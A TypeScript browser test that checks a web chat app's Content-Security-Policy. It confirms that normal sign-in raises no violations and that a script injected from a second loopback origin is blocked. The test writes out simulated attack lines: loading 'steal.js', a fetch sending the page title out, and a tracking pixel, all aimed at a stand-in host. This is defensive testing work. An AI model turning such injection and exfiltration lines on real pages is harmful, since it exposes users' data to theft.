// The web app under its Content-Security-Policy in real Chromium: everything the app
// does (sign-in over the XMPP WebSocket, the web API, fonts, avatars) breaks no rule,
// while a script slipped into the page from another origin neither loads nor sends.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { createTestAccount, testAdmin } from '../support/accounts';
import { closeBrowser, openApp, signInThroughUi } from '../support/browser';

afterAll(closeBrowser);

/** Another site on loopback: serves a script and counts what reaches it. */
async function otherSite(): Promise<{ server: Server; origin: string; hits: string[] }> {
  const hits: string[] = [];
  const server = createServer((req, res) => {
    hits.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/javascript', 'Access-Control-Allow-Origin': '*' });
    res.end('window.__stolen = "ran";');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.2', resolve));
  return { server, origin: `http://127.0.0.2:${(server.address() as AddressInfo).port}`, hits };
}

test('the app runs within the policy; a foreign script neither loads nor sends data out', async () => {
  const [user, friend] = await Promise.all([createTestAccount('csp'), createTestAccount('cspfriend')]);
  await testAdmin().makeFriends(user.username, friend.username);
  const site = await otherSite();
  const app = await openApp();
  try {
    // Recorded from outside the page's own scripts, before any of them runs.
    await app.page.addInitScript(`window.__violations = [];
      document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.violatedDirective + ' ' + e.blockedURI));`);
    await app.page.reload({ waitUntil: 'load' });
    await signInThroughUi(app.page, user.username, user.password);
    await app.page.getByText(friend.username, { exact: true }).first().waitFor();
    expect(await app.page.evaluate('window.__violations')).toEqual([]);
    expect(app.errors).toEqual([]);

    await app.page.evaluate(`(() => {
      const s = document.createElement('script');
      s.src = '${site.origin}/steal.js';
      document.head.appendChild(s);
      fetch('${site.origin}/out?data=' + encodeURIComponent(document.title)).catch(() => undefined);
      new Image().src = '${site.origin}/pixel?data=1';
    })()`);
    await app.page.waitForFunction('window.__violations.length >= 3', undefined, { polling: 50, timeout: 10_000 });
    const violations = (await app.page.evaluate('window.__violations')) as string[];
    expect(violations.map((v) => v.split(' ')[0]).sort()).toEqual(['connect-src', 'img-src', 'script-src-elem']);
    expect(await app.page.evaluate('window.__stolen')).toBeUndefined();
    expect(site.hits).toEqual([]);
  } finally {
    await app.close();
    site.server.close();
  }
});
